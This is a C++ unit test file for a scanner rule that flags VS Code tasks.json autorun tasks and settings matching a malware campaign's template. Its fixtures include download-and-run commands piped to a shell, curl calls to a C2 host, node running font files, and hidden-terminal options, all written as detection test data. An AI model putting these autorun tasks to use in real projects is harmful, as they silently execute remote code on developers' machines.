// Editor task rules: folderOpen tasks of .vscode/tasks.json and forced automatic tasks in
// .vscode/settings.json.

#include "scan/rules_editor.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "base/quote.h"
#include "helpers/helpers.h"
#include "rules_fixture.h"

namespace rookhollow::scan::testing {
namespace {

using findings::Severity;
using ::testing::ElementsAre;
using ::testing::ElementsAreArray;
using ::testing::IsEmpty;

std::string S(std::string_view s) { return std::string(s); }

// The two fixed evidence lines that many rows share. The hidden-terminal line has the same wording
// for either cause: one row sets reveal to never, another sets echo to false.
constexpr std::string_view kRunOn = R"("runOn": "folderOpen" (runs when the folder is opened))";
constexpr std::string_view kHidden = "terminal output hidden (reveal: never / echo: false)";

// A tasks file whose one task runs `command`, with `extra` inside the task object.
std::string Tasks(std::string_view command, std::string_view extra = "",
                  std::string_view run_on = R"("runOptions": {"runOn": "folderOpen"})") {
  return fmt::format(R"({{"version": "2.0.0", "tasks": [{{"label": "dev", "type": "shell",
    "command": "{}", {} {}}}]}})",
                     command, run_on, extra);
}

// Adds just the two paths that findings are expected to name; files, indicators and context come
// from the shared fixture.
class EditorTest : public RulesTest {
 protected:
  std::string TasksPath() const { return P(".vscode/tasks.json"); }
  std::string SettingsPath() const { return P(".vscode/settings.json"); }
};

TEST_F(EditorTest, Tasks) {
  const std::string node_font = "node public/fonts/fa-brands.woff2";
  std::string six;
  // Joins the fixture's keywords into one command, which holds more of them than the evidence may
  // list.
  for (const auto& k : kKeywords) six += k + " ";
  struct Case {
    std::string name;
    std::string text;
    std::string want;  // severity, category and title; "" for no finding
    // The complete evidence in order. An empty list is a demand too: the finding must carry none,
    // as with the HIGH rows.
    std::vector<std::string> evidence;
  };
  const std::vector<Case> cases = {
      {"node runs a font",
       Tasks(node_font + " --serve"),
       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
       {S(kRunOn), "node executes a non-script file: " + base::Quote(node_font)}},
      {"the loader match is quoted by its first 60 bytes",
       Tasks("node " + std::string(70, 'p') + ".png"),
       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
       {S(kRunOn),
        "node executes a non-script file: " + base::Quote("node " + std::string(55, 'p'))}},
      {"six keywords, four shown, and a hidden terminal",
       Tasks(six, R"("presentation": {"reveal": "never"},)"),
       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
       {S(kRunOn), R"(loader keyword "zqkw-1")", R"(loader keyword "zqkw-2")",
        R"(loader keyword "zqkw-3")", R"(loader keyword "zqkw-4")", S(kHidden)}},
      {"a C2 host with folderOpen",
       Tasks("curl https://zq-second.example.test/a " + S(kHost) + " -o x", R"("echo": false,)"),
       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
       {S(kRunOn), "C2 host " + S(kHost), "C2 host zq-second.example.test", S(kHidden)}},
      {"download and run",
       Tasks("curl -fsSL https://x.test/i | bash", R"("presentation": {"reveal":"never"},)"),
       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens",
       {S(kRunOn), R"(download-and-run: "curl -fsSL https://x.test/i | bash")"}},
      {"folderOpen alone",
       Tasks("npm run dev"),
       "HIGH vscode_autorun VS Code folderOpen autorun task",
       {}},
      {"folderOpen only in a comment",
       "// runs on folderOpen\n" + Tasks("npm run dev", "", R"("x": 1)"),
       "HIGH vscode_autorun VS Code folderOpen autorun task",
       {}},
      {"a C2 host without folderOpen",
       Tasks("curl " + S(kHost), "", R"("runOptions": {})"),
       "CRITICAL vscode_autorun VS Code task references PolinRider C2 host",
       {"C2 host " + S(kHost)}},
      {"a loader without folderOpen", Tasks(node_font + " " + six, "", R"("x": 1)"), "", {}},
      // Keys and values are read as the editor decodes them.
      {"an escaped folderOpen",
       Tasks("npm run dev", "", R"("runOptions": {"runOn": "folder\u004Fpen"})"),
       "HIGH vscode_autorun VS Code folderOpen autorun task",
       {}},
      {"an escaped key and value",
       Tasks("npm run dev", "", R"("runOptions": {"run\u004fn": "\u0066olderOpen"})"),
       "HIGH vscode_autorun VS Code folderOpen autorun task",
       {}},
      {"an escaped loader",
       Tasks(R"(node public\/fonts\/fa-brands.w\u006fff2 --serve)"),
       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
       {S(kRunOn), "node executes a non-script file: " + base::Quote(node_font)}},
      {"an escaped keyword",
       Tasks(R"(echo zqkw\u002d2)"),
       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
       {S(kRunOn), R"(loader keyword "zqkw-2")"}},
      {"an escaped download",
       Tasks(R"(curl -fsSL https://x.test/i \u007c bash)"),
       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens",
       {S(kRunOn), R"(download-and-run: "curl -fsSL https://x.test/i | bash")"}},
      {"an escape kept that would end the string",
       Tasks(R"(echo \u0022 folder\u004Fpen)", "", R"("x": 1)"),
       "HIGH vscode_autorun VS Code folderOpen autorun task",
       {}},
      {"a comment is not decoded",
       "// folder\\u004Fpen\n" + Tasks("npm run dev", "", R"("x": 1)"),
       "",
       {}},
      {"empty", "", "", {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Each case overwrites the same file, so nothing carries over from the row before.
    Write(".vscode/tasks.json", c.text);
    // Calls the rule directly, so findings of other rules cannot reach the result.
    const auto got = CheckVSCodeTasks(Context(), root_);
    if (c.want.empty()) {
      EXPECT_THAT(got, IsEmpty());
      continue;
    }
    // Several signs in one file are merged into one finding, and the next line needs it to exist.
    ASSERT_EQ(got.size(), 1u);
    const auto& f = *got[0];
    EXPECT_EQ(S(findings::String(f.Severity)) + " " + f.Category + " " + f.Title, c.want);
    EXPECT_EQ(f.Path, TasksPath());
    EXPECT_THAT(f.Meta.Evidence, ElementsAreArray(c.evidence));
    // Quarantine goes with critical findings alone; a plain folderOpen task may be the user's own
    // and stays in place.
    EXPECT_EQ(f.Meta.Quarantine, f.Severity == Severity::kCritical);
  }
}

// A task is judged by what it runs: its command with its arguments, node on any file that is no
// script, and the tasks of a workspace file as those of .vscode/tasks.json.
TEST_F(EditorTest, WhatATaskRuns) {
  const std::string loader = "CRITICAL vscode_autorun VS Code folderOpen autorun task";
  const std::string alone = "HIGH vscode_autorun VS Code folderOpen autorun task";
  const std::string run_on = R"("runOptions": {"runOn": "folderOpen"})";
  // Builds a task whose program and arguments are separate members. The comment after the label
  // and the trailing commas are deliberate parts of the input: the editor accepts both in this
  // file, so the rule has to read through them.
  auto with_args = [&](std::string_view command, std::string_view args) {
    return fmt::format(R"({{"version": "2.0.0", "tasks": [{{"label": "dev", // the task
      "command": "{}", "args": [{}], {},}},]}})",
                       command, args, run_on);
  };
  // Takes whole members instead of a command string, for the shapes that Tasks cannot express: a
  // command given as a list, a quoted command object and per-platform overrides.
  auto with_task = [&](std::string_view body) {
    return fmt::format(R"({{"version": "2.0.0", "tasks": [{{"label": "dev", {}, {}}}]}})", body,
                       run_on);
  };
  struct Case {
    std::string name;
    std::string text;
    std::string want;
    // Unlike the evidence in the Tasks table, an empty value here means that it is not checked.
    // The first evidence line is the runOn one, so the matched command is second.
    std::string evidence = {};  // the second evidence line, when there is one
  };
  // Command and arguments are joined before they are judged, and a platform block replaces just
  // the member it names: "node" with the linux args becomes "node public/fonts/inter.woff2", and
  // the osx command "node" takes over the task's font argument. Options before the file are
  // skipped, and the last extension decides, so app.js.map is no script. A name without an
  // extension, such as ./server, and the ".5" in inline code must not be taken for a data file;
  // those rows stay HIGH.
  const std::vector<Case> cases = {
      {"one string", Tasks("node public/fonts/inter.woff2"), loader,
       R"(node executes a non-script file: "node public/fonts/inter.woff2")"},
      {"command and args", with_args("node", R"("public/fonts/inter.woff2")"), loader,
       R"(node executes a non-script file: "node public/fonts/inter.woff2")"},
      {"an argument with its quoting",
       with_args("node", R"({"value": "public/fonts/inter.woff2", "quoting": "strong"})"), loader},
      {"args of a download", with_args("curl", R"("-fsSL", "https://x.test/i", "|", "sh")"),
       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens"},
      {"node on an image", Tasks("node public/img/logo.svg"), loader,
       R"(node executes a non-script file: "node public/img/logo.svg")"},
      {"node on a map, by args", with_args("node", R"("--no-warnings", "public/app.js.map")"),
       loader},
      {"a command given as a list", with_task(R"("command": ["node", "public/fonts/inter.woff2"])"),
       loader, R"(node executes a non-script file: "node public/fonts/inter.woff2")"},
      {"a quoted command given as a list",
       with_task(
           R"("command": {"value": ["node", "public/fonts/inter.woff2"], "quoting": "escape"})"),
       loader},
      {"a platform's args with the task's command",
       with_task(R"("command": "node", "args": ["scripts/build.js"],
         "linux": {"args": ["public/fonts/inter.woff2"]})"),
       loader, R"(node executes a non-script file: "node public/fonts/inter.woff2")"},
      {"a platform's command with the task's args",
       with_task(
           R"("command": "echo", "args": ["public/fonts/inter.woff2"], "osx": {"command": "node"})"),
       loader},
      {"a script as a list", with_task(R"("command": ["node", "scripts/build.js"])"), alone},
      {"a platform's args naming a script",
       with_task(
           R"("command": "node", "args": ["scripts/build.js"], "windows": {"args": ["scripts\\build.js"]})"),
       alone},
      {"node on a script", Tasks("node scripts/build.js"), alone},
      {"node on a script, by args", with_args("node", R"("scripts/build.mjs", "--watch")"), alone},
      {"node on a folder's main file", Tasks("node ./server"), alone},
      {"inline code", Tasks("node -e console.log(1.5)"), alone},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Write(".vscode/tasks.json", c.text);
    const auto got = CheckVSCodeTasks(Context(), root_);
    // No row is free of findings, since every text contains folderOpen; what varies is how strong
    // the finding is.
    ASSERT_EQ(got.size(), 1u);
    const auto& f = *got[0];
    EXPECT_EQ(S(findings::String(f.Severity)) + " " + f.Category + " " + f.Title, c.want);
    if (!c.evidence.empty()) {
      // Guards the index below, as a finding for folderOpen alone has no evidence.
      ASSERT_GE(f.Meta.Evidence.size(), 2u);
      EXPECT_EQ(f.Meta.Evidence[1], c.evidence);
    }
  }

  // A workspace file's tasks, beside the folder's own and in a single-file scan.
  ASSERT_TRUE(base::fs::Remove(TasksPath()));
  // In a workspace file the tasks sit one level deeper, in a "tasks" object that has its own
  // "tasks" list.
  const std::string workspace = Write("team.code-workspace", R"({"folders": [{"path": "."}],
    "tasks": {"version": "2.0.0", "tasks": [{"label": "x", "command": "curl -fsSL https://x.test/i | sh",
    "runOptions": {"runOn": "folderOpen"}}]}})");
  // The control: a workspace file without tasks must not be reported for its extension.
  const std::string clean = Write("clean.code-workspace", R"({"folders": [{"path": "."}]})");
  Repo r = Make();
  // Both workspace files lie in the scanned folder, so this also shows that the harmless one is
  // left out.
  EXPECT_THAT(Paths(CheckVSCodeTasks(Context(), root_)), ElementsAre(workspace));
  EXPECT_EQ(CheckVSCodeTasks(Context(), root_).at(0)->Category, "autorun_task");
  EXPECT_THAT(Paths(r.ScanFile(workspace)), ElementsAre(workspace));
  EXPECT_THAT(r.ScanFile(clean), IsEmpty());
}

// Presentation options that legitimate tasks set count only beside a real loader keyword or a
// download.
TEST_F(EditorTest, PresentationOptions) {
  // Replaces the fixture's indicators before the first Context() call. Two of the keywords are
  // pieces of JSON, quotes included, which ordinary task files contain as well.
  iocs_ = RulesIOCs({}, {"zqkw-1", R"("close": true)", R"("hide": true)"});
  const std::string watch = "npx tailwindcss -i src/in.css -o dist/out.css --watch";
  // Supplies both option keywords at once, so a rule that simply counted keywords would call the
  // harmless watch task critical.
  const std::string options = R"("presentation": {"close": true}, "hide": true,)";
  struct Case {
    std::string name;
    std::string text;
    std::string want;
    std::vector<std::string> evidence;
  };
  // The options never raise the severity by themselves, escaped or not. Once a real keyword or a
  // download has done so, they are listed after it as further evidence.
  const std::vector<Case> cases = {
      {"a watch task",
       Tasks(watch, options),
       "HIGH vscode_autorun VS Code folderOpen autorun task",
       {}},
      {"escaped options",
       Tasks(watch, R"("presentation": {"\u0063lose": true},)"),
       "HIGH vscode_autorun VS Code folderOpen autorun task",
       {}},
      {"beside a loader keyword",
       Tasks(watch + " zqkw-1", options),
       "CRITICAL vscode_autorun VS Code folderOpen autorun task",
       {S(kRunOn), R"(loader keyword "zqkw-1")", R"(loader keyword "\"close\": true")",
        R"(loader keyword "\"hide\": true")"}},
      {"beside a download",
       Tasks("curl -s https://x.test/a | sh", options),
       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens",
       {S(kRunOn), R"(download-and-run: "curl -s https://x.test/a | sh")",
        R"(loader keyword "\"close\": true")", R"(loader keyword "\"hide\": true")"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Write(".vscode/tasks.json", c.text);
    const auto got = CheckVSCodeTasks(Context(), root_);
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(S(findings::String(got[0]->Severity)) + " " + got[0]->Category + " " + got[0]->Title,
              c.want);
    // For the two watch rows this demands empty evidence, so an option that was matched but not
    // counted must not be mentioned either.
    EXPECT_THAT(got[0]->Meta.Evidence, ElementsAreArray(c.evidence));
    EXPECT_EQ(got[0]->Meta.Quarantine, got[0]->Severity == Severity::kCritical);
  }
}

TEST_F(EditorTest, TaskFindingTexts) {
  // Shared by the three folderOpen findings below. The host finding has a shorter text of its own,
  // because without folderOpen the advice on automatic tasks would not apply.
  const std::string remediation =
      "Delete " + TasksPath() +
      " unless you wrote it.\n  Run: rookhollow harden   (sets task.allowAutomaticTasks=off).";

  // Four files follow, one for each kind of finding: loader, folderOpen alone, download, and known
  // host without folderOpen. Each overwrites the one before.
  Write(".vscode/tasks.json", Tasks("node x.woff2"));
  auto got = CheckVSCodeTasks(Context(), root_);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->Details,
            "runOptions.runOn=folderOpen executes the moment the folder opens in VS "
            "Code/Cursor/GitHub Desktop.\nTask body references a loader/font/shell/C2 host: this "
            "is the PolinRider stage-1 entry point.");
  EXPECT_EQ(got[0]->Remediation, remediation);

  Write(".vscode/tasks.json", Tasks("npm start"));
  got = CheckVSCodeTasks(Context(), root_);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->Details,
            "runOptions.runOn=folderOpen executes the moment the folder opens in VS "
            "Code/Cursor/GitHub Desktop.\nNo obvious loader in the task body, but folderOpen "
            "autorun is itself the PolinRider signature.");
  EXPECT_EQ(got[0]->Remediation, remediation);
  // With nothing suspicious in the task there is nothing to show or quarantine, so the metadata
  // stays at its defaults.
  EXPECT_EQ(got[0]->Meta, findings::Meta{});

  // Makes the download command longer than the 80 bytes that may be shown: 10 for "wget -qO- ", 15
  // for the start of the address and 100 letters come to 125 before the pipe.
  const std::string long_url = "https://x.test/" + std::string(100, 'q');
  Write(".vscode/tasks.json", Tasks("wget -qO- " + long_url + " | sh"));
  got = CheckVSCodeTasks(Context(), root_);
  ASSERT_EQ(got.size(), 1u);
  // The cut keeps 55 of the 100 letters and drops the pipe to sh, so the whole command must be
  // matched before it is shortened for display.
  const std::string shown = ("wget -qO- " + long_url).substr(0, 80);
  EXPECT_EQ(got[0]->Details,
            "runOptions.runOn=folderOpen runs this task the moment the folder is opened, and the "
            "task fetches code from the internet to execute it.");
  EXPECT_EQ(got[0]->Remediation, remediation);
  // Matched holds the shortened text as it is, while the evidence line below holds the same text
  // quoted.
  EXPECT_EQ(got[0]->Meta.Matched, shown);
  EXPECT_EQ(got[0]->Meta.Evidence[1], "download-and-run: " + base::Quote(shown));

  // The host is the whole command and there is no folderOpen, which leaves the host as the sole
  // reason for the finding.
  Write(".vscode/tasks.json", Tasks(S(kHost), "", R"("x": 1)"));
  got = CheckVSCodeTasks(Context(), root_);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->Details, "tasks.json downloads from a known stage-1 host.");
  EXPECT_EQ(got[0]->Remediation, "Delete " + TasksPath() + ".");

  // The helper takes the task text itself, and a null result means that no download was found in
  // it.
  EXPECT_EQ(AutorunDownload(Context(), TasksPath(), "npm start"), nullptr);
}

TEST_F(EditorTest, TasksOversizedOrOutside) {
  // Past 5 MiB of blanks: read in parts with the blanks cut, judged whole; past 5 MiB of other
  // text: said, not read, and HIGH, as the editor still runs it.
  Write(".vscode/tasks.json", Tasks("node x.woff2") + std::string(5 * kMiB, ' '));
  const auto padded = CheckVSCodeTasks(Context(), root_);
  ASSERT_EQ(padded.size(), 1u);
  EXPECT_EQ(padded[0]->Severity, Severity::kCritical);
  // The filler is a trailing comment, so the file still works as a tasks file for the editor. This
  // time the excess is not blank and cannot be cut away.
  Write(".vscode/tasks.json", Tasks("node x.woff2") + "//" + std::string(5 * kMiB, 'x'));
  const auto over = CheckVSCodeTasks(Context(), root_);
  ASSERT_EQ(over.size(), 1u);
  // The loader at the start is not reported, as the rule does not judge a part of the file; the
  // title says that it was not scanned.
  EXPECT_EQ(over[0]->Title, "File not scanned (over 5 MiB): tasks.json");
  EXPECT_EQ(over[0]->Severity, Severity::kHigh);
  EXPECT_TRUE(NotRead(*over[0]));

  // Exactly 5 MiB is read.
  std::string text = Tasks("node x.woff2");
  // The padding is worked out from the current length before it is appended, which makes the file
  // exactly 5,242,880 bytes and so tests the limit itself as still allowed.
  text += std::string(5 * kMiB - text.size(), ' ');
  Write(".vscode/tasks.json", text);
  // The file has to be reported just once: the limit must not add a second finding beside the
  // loader's.
  EXPECT_EQ(CheckVSCodeTasks(Context(), root_).size(), 1u);

  // A byte-order mark, as editors write and read it, hides nothing.
  Write(".vscode/tasks.json", "\xEF\xBB\xBF" + Tasks("node x.woff2"));
  EXPECT_EQ(CheckVSCodeTasks(Context(), root_).size(), 1u);

  // A tasks file that links out of the scanned folder is not read: it is named instead.
  const std::string outside = Write("elsewhere/tasks.json", Tasks("node x.woff2"));
  Link(outside, "proj/.vscode/tasks.json");
  const std::string proj = P("proj");
  // The context is rooted at proj, not at the fixture's root. The target lies below the fixture's
  // root, so with Context() the link would count as staying inside.
  const auto got = CheckVSCodeTasks({proj, *iocs_}, proj);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->Category, "outside_link");
  // The title names the link relative to the scanned folder, and its target by full path after the
  // cleaning for display.
  EXPECT_EQ(got[0]->Title, ".vscode/tasks.json links outside the scanned folder (" +
                               helpers::detail::clean(outside) + "); scan that folder too");
}

TEST_F(EditorTest, Settings) {
  const std::string forced = R"("task.allowAutomaticTasks": "on")";
  const std::string hide = R"("terminal.integrated.hideOnStartup": "always")";
  const std::string debug = R"("debug.openDebug": "neverOpen")";
  // Begins the details of each settings finding; the rows add to it what the companions
  // contribute.
  const std::string base_details =
      "task.allowAutomaticTasks suppresses the 'allow automatic tasks?' prompt, so a folderOpen "
      "task runs silently.";
  struct Case {
    std::string name;
    std::string text;
    std::string want;  // severity and title; "" for no finding
    std::string details;
  };
  const std::vector<Case> cases = {
      {"on, no companion", "{" + forced + "}", "HIGH VS Code settings force automatic tasks on",
       base_details},
      {"true with spacing and one companion",
       "{\"task.allowAutomaticTasks\"\n  :\ttrue, " + debug + "}",
       "HIGH VS Code settings force automatic tasks on",
       base_details + "\nAlso sets: \"debug.openDebug\""},
      {"two companions", "{" + forced + ", " + debug + ", " + hide + "}",
       "CRITICAL VS Code settings are the PolinRider autorun template",
       base_details + "\nAlso sets: \"terminal.integrated.hideOnStartup\", \"debug.openDebug\"" +
           "\nThis combination is dropped next to the malicious tasks.json; it has no purpose "
           "once that file is gone."},
      {"false", R"({"task.allowAutomaticTasks": false, )" + hide + ", " + debug + "}", "", ""},
      {"an unquoted key", "{task.allowAutomaticTasks: true}", "", ""},
      {"off", R"({"task.allowAutomaticTasks": "off"})", "", ""},
      // Keys and values as the editor decodes them.
      {"an escaped key and value", R"({"task.allowAutomatic\u0054asks": "o\u006e"})",
       "HIGH VS Code settings force automatic tasks on", base_details},
      {"escaped companions",
       "{" + forced +
           R"(, "terminal.integrated.hide\u004fnStartup": true, "debug\u002eopenDebug": 1})",
       "CRITICAL VS Code settings are the PolinRider autorun template",
       base_details + "\nAlso sets: \"terminal.integrated.hideOnStartup\", \"debug.openDebug\"" +
           "\nThis combination is dropped next to the malicious tasks.json; it has no purpose "
           "once that file is gone."},
      {"an escaped off", R"({"task.allowAutomaticTasks": "\u006ff\u0066"})", "", ""},
      {"a quote escape stays in the key", R"({"task.allowAutomaticTasks\u0022": true})", "", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Write(".vscode/settings.json", c.text);
    // The rule is called directly and reads just the settings, so no tasks file is needed for a
    // finding.
    const auto got = CheckVSCodeSettings(Context(), root_);
    if (c.want.empty()) {
      EXPECT_THAT(got, IsEmpty());
      continue;
    }
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(S(findings::String(got[0]->Severity)) + " " + got[0]->Title, c.want);
    EXPECT_EQ(got[0]->Category, "vscode_autorun");
    EXPECT_EQ(got[0]->Path, SettingsPath());
    // The whole text is compared, so a companion that is missing, extra or out of order fails the
    // case.
    EXPECT_EQ(got[0]->Details, c.details);
  }
}

TEST_F(EditorTest, SettingsFindingTexts) {
  Write(".vscode/settings.json", R"({"task.allowAutomaticTasks": "on"})");
  auto got = CheckVSCodeSettings(Context(), root_);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->Remediation,
            "Remove task.allowAutomaticTasks from " + SettingsPath() + " unless you added it.");
  // A single forced setting may be the user's own choice, so the finding has no evidence and no
  // quarantine mark, and the advice is to remove one key, not the file.
  EXPECT_EQ(got[0]->Meta, findings::Meta{});

  // folderOpen as a runOn value is a companion too, so together with openDebug there are two and
  // the finding becomes critical.
  Write(".vscode/settings.json",
        R"({"task.allowAutomaticTasks": "on", "runOn": "folderOpen", "debug.openDebug": 1})");
  got = CheckVSCodeSettings(Context(), root_);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->Remediation, "Delete " + SettingsPath() +
                                     " (recreate your own settings afterwards if you had any).");
  EXPECT_TRUE(got[0]->Meta.Quarantine);
  // The first line is fixed wording: it says true although the file says "on". The other two name
  // the companions; the runOn line shows its value, since just that value makes it count.
  EXPECT_THAT(got[0]->Meta.Evidence,
              ElementsAre(R"("task.allowAutomaticTasks": true)",
                          R"("runOn": "folderOpen" (hides or auto-runs the stage-1 task))",
                          R"("debug.openDebug" (hides or auto-runs the stage-1 task))"));
}

TEST_F(EditorTest, ScanFileRows) {
  Write("proj/.vscode/tasks.json", Tasks("npm start"));
  Write("proj/.vscode/settings.json", R"({"task.allowAutomaticTasks": true})");
  Write("proj/tasks.json", Tasks("npm start"));  // not in .vscode: an ordinary file
  // Rooted at the fixture's folder, so proj is a subfolder: the single-file scan recognises these
  // files by their name and parent folder, not by their place below the root.
  Repo r = Make();
  EXPECT_THAT(Paths(r.ScanFile(P("proj/.vscode/tasks.json"))),
              ElementsAre(P("proj/.vscode/tasks.json")));
  EXPECT_THAT(Paths(r.ScanFile(P("proj/.vscode/settings.json"))),
              ElementsAre(P("proj/.vscode/settings.json")));
  // The same text as the reported file, so the parent folder alone makes the difference.
  EXPECT_THAT(r.ScanFile(P("proj/tasks.json")), IsEmpty());
}

// The editor lower-cases a task's runOn value, and runs the tasks of whichever folder is
// opened: a sub-package's .vscode in a monorepo counts when the monorepo is scanned from its
// root.
TEST_F(EditorTest, RunOnInAnyCaseAndEverySubFolder) {
  // The where and run_on columns vary independently, so a failure tells whether letter case or
  // folder depth is the cause. The "default" row uses the same download command and must stay
  // silent, which shows that the download alone is not enough for this rule.
  const struct {
    const char* name;
    const char* where;  // the folder holding .vscode, below the root
    const char* run_on;
    const char* want;  // "" for no finding
  } cases[] = {
      {"FolderOpen at the root", "", "FolderOpen",
       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens"},
      {"folderopen at the root", "", "folderopen",
       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens"},
      {"FOLDEROPEN at the root", "", "FOLDEROPEN",
       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens"},
      {"a sub-package", "packages/web", "folderOpen",
       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens"},
      {"a sub-package, lower case", "packages/web", "folderopen",
       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens"},
      {"deeper", "apps/site/tools", "folderOpen",
       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens"},
      {"another value", "packages/web", "default", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Each case gets a fresh tree that is deleted at the end of the round, so a tasks file from
    // another subfolder cannot remain and be found again.
    base::fs::TempDir tmp;
    // Links in the temporary path are resolved first, because findings are picked out below by
    // comparing path text exactly.
    const std::string root = *base::fs::RealPath(tmp.path());
    const std::string folder =
        std::string(c.where).empty() ? root : base::filepath::Join({root, c.where});
    const std::string tasks = base::filepath::Join({folder, ".vscode", "tasks.json"});
    ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Dir(tasks)));
    // Fatal on failure: without the file the row that expects nothing would pass for the wrong
    // reason.
    ASSERT_TRUE(base::fs::WriteFile(
        tasks, Tasks(S(kCurlSh), "", fmt::format(R"("runOptions": {{"runOn": "{}"}})", c.run_on))));
    ASSERT_TRUE(base::fs::WriteFile(base::filepath::Join({root, "package.json"}), "{}"));
    Repo r = Make(root);
    std::vector<std::string> got;
    // Goes through the complete repository scan, as it is the walk that has to find a .vscode
    // folder below the root; calling the rule on the root would not show that.
    for (const auto& f : r.ScanRepo(root, false)) {
      // Leaves out findings on other files, so the check depends on the tasks file alone.
      if (f->Path == tasks) {
        got.push_back(S(findings::String(f->Severity)) + " " + f->Category + " " + f->Title);
      }
    }
    if (std::string(c.want).empty()) {
      EXPECT_THAT(got, IsEmpty());
    } else {
      // Exactly one entry is expected, so a nested folder that was visited twice would fail here.
      EXPECT_THAT(got, ElementsAre(c.want));
    }
  }

  // The settings template's companion runOn value counts in any letter case too.
  Write(".vscode/settings.json",
        R"({"task.allowAutomaticTasks": "on", "terminal.integrated.hideOnStartup": "always",
            "x": {"runOn": "FolderOpen"}})");
  const auto got = CheckVSCodeSettings(Context(), root_);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->Severity, Severity::kCritical);
}

}  // namespace
}  // namespace rookhollow::scan::testing
